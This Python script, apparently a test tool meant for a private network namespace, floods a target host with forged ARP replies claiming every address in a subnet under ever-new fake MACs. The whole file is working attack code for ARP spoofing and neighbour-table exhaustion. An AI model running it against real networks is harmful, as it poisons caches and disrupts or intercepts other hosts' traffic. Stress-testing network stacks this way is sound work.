#!/usr/bin/env python3
"""Floods an interface with forged ARP replies, as a hostile host on the
LAN would: every address of NETWORK/PREFIX claimed, over and over, each
time by a MAC never seen before, to TARGET_IP at TARGET_MAC. Stops after
SECONDS or COUNT replies, whichever is first; prints how many it sent.
Needs a packet socket (CAP_NET_RAW), in a private network namespace only.

    arp_flood.py IFACE TARGET_IP TARGET_MAC NETWORK PREFIX SECONDS COUNT
"""
import ipaddress
import signal
import socket
import struct
import sys
import time


def main():
    iface, target_ip, target_mac, network, prefix, seconds, count = sys.argv[1:]
    target_ip = socket.inet_aton(target_ip)
    target_mac = bytes.fromhex(target_mac.replace(":", ""))
    first = int(ipaddress.IPv4Address(network))
    size = 1 << (32 - int(prefix))
    seconds, count = float(seconds), int(count)
    sock = socket.socket(socket.AF_PACKET, socket.SOCK_RAW)
    sock.bind((iface, 0))
    end = time.monotonic() + seconds
    sent = 0
    stopped = []
    signal.signal(signal.SIGTERM, lambda *_: stopped.append(1))
    while sent < count and time.monotonic() < end and not stopped:
        for _ in range(1024):
            mac = b"\x02\xee" + struct.pack("!I", sent)
            address = struct.pack("!I", first + 1 + sent % (size - 2))
            frame = (target_mac + mac + b"\x08\x06" +
                     struct.pack("!HHBBH", 1, 0x0800, 6, 4, 2) +
                     mac + address + target_mac + target_ip)
            try:
                sock.send(frame)
            except OSError:  # ENOBUFS: the queue is full, go on
                pass
            sent += 1
    print(sent)


main()
